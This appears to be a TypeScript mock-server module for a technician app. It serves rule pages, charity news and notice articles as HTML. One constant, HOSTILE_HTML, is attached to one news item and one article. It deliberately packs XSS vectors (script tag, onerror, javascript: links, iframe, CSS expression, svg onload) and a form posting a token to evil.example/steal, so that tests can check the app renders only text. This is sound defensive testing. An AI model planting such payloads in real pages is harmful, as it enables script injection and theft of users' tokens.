// The texts the server keeps as HTML: the sect rules pages, the charity news details, the
// convention centre's articles and the two policies. One article and one news item carry hostile
// HTML on purpose, so that a journey can show that the app runs none of it.
import { endpoint, ok, refuse, signedIn } from '../registry.ts'
import { centreArticle, markRead } from './centreArticles.ts'

/**
 * HTML that tries every way of running, leaving or disguising itself; the app must show only its
 * text
 */
export const HOSTILE_HTML = [
  '<h3>系统维护通知</h3>',
  '<script>window.__hostileRan = "script"</script>',
  '<img src="x" onerror="window.__hostileRan = \'onerror\'">',
  '<a href="javascript:window.__hostileRan = \'link\'">点我领取奖励</a>',
  '<iframe src="javascript:parent.__hostileRan = \'iframe\'"></iframe>',
  '<form action="https://evil.example/steal"><input name="token"><button>提交</button></form>',
  '<p style="width: expression(alert(1)); background: url(javascript:window.__hostileRan = \'style\')">',
  '维护期间请勿接单。</p>',
  '<svg onload="window.__hostileRan = \'svg\'"><circle r="1"></circle></svg>',
  '<p><a href="https://www.example.com/notice" onclick="window.__hostileRan = \'click\'">查看详情</a></p>',
].join('')

const RULES: Record<string, string> = {
  '/api/jianghu/settlement_rule':
    '<h3>商户师门门派入驻协议</h3><p>一、入驻门派的技师须遵守平台服务规范，服从师尊安排。</p>' +
    '<p>二、门派贡献值按月结算，退出门派后当期贡献值清零。</p>',
  '/api/jianghu/activity_rule':
    '<h3>门派PK活动说明</h3><p>1. 每期活动按城市分组，门派之间比拼当期业绩。</p>' +
    '<p>2. 获胜门派可掠夺对方 <span style="color: #e64340">10%</span> 的贡献值。</p>',
  '/api/jianghu/task_detail':
    '<h3>任务说明</h3><ul><li>每日任务于每天早上06:40重置。</li><li>完成任务后领取贡献分。</li></ul>',
  '/api/jianghu/get_sect_rule':
    '<h3>门派规则</h3><p>大师尊、二师尊与师傅按各自分支管理弟子，门派积分每月公示。</p>' +
    '<p><img src="/oss/static/jianghu/rule.png"></p>',
  '/api/jianghu/profit_rule':
    '<h3>权益说明</h3><table><tr><th>身份</th><th>分成</th></tr>' +
    '<tr><td>大师尊</td><td>3%</td></tr><tr><td>师傅</td><td>1%</td></tr></table>',
}

export interface CharityNews {
  id: number
  dyna_title: string
  dyna_time: string
  content: string
}

/** the charity news, by id; the charity list of the sect world shows the same items */
export const CHARITY_NEWS: CharityNews[] = [
  {
    id: 1,
    dyna_title: '爱心助学',
    dyna_time: '2025-03-12',
    content: '<p>青云门与飞雪阁共捐赠爱心慈善基金 2,000 元，资助山区学生。</p>',
  },
  {
    id: 2,
    dyna_title: '敬老院探访',
    dyna_time: '2025-04-02',
    content: '<p>技师们走进敬老院，为老人提供义务推拿服务。</p>',
  },
  { id: 3, dyna_title: '系统维护通知', dyna_time: '2025-04-20', content: HOSTILE_HTML },
]

export interface Article {
  id: number
  title: string
  createtime: string
  content: string
}

/**
 * the convention centre's articles, by id; the technician's own notice popup has an id of its own
 */
export const ARTICLES: Article[] = [
  {
    id: 21,
    title: '关于规范上门服务着装的通知',
    createtime: '2025-02-10 09:00:00',
    content: '<p>上门服务须统一穿着平台工服，佩戴工牌。</p>',
  },
  {
    id: 22,
    title: '违规处罚规则',
    createtime: '2025-02-18 10:30:00',
    content: '<p>无故取消订单三次以上，暂停接单七天。</p>',
  },
  { id: 23, title: '系统维护通知', createtime: '2025-04-20 08:00:00', content: HOSTILE_HTML },
]

const PRIVACY = {
  yingsi: '<h3>隐私政策</h3><p>我们仅在提供服务所必需的范围内收集您的位置与联系方式。</p>',
  zhuxiao: '<h3>软件许可协议</h3><p>本软件仅供平台认证技师使用，不得转让或出租。</p>',
}

export const endpoints = [
  ...Object.entries(RULES).map(([path, html]) => signedIn(path, () => ok(html))),

  signedIn('/api/jianghu/get_welfare_dynamic_detail', ({ fields }) => {
    const news = CHARITY_NEWS.find((n) => String(n.id) === fields.id)
    return news ? ok({ ...news }) : refuse('该公益动态不存在')
  }),

  signedIn('/api/jscentre/notice_detail', ({ fields }, state, me) => {
    const own = me.extras.notice
    const article =
      own && String(own.id) === fields.id ? own : ARTICLES.find((a) => String(a.id) === fields.id)
    if (article) return ok({ ...article })
    // the convention centre's and the notices list's articles, read once they are opened
    const centre = centreArticle(fields.id)
    if (!centre) return refuse('该公告不存在')
    markRead(state, me, fields.id)
    const { id, title, createtime, content } = centre
    return ok({ id, title, createtime, content })
  }),

  // the policies can be read before anyone has signed in
  endpoint('/api/jscentre/privacy', () => ok({ ...PRIVACY })),
]
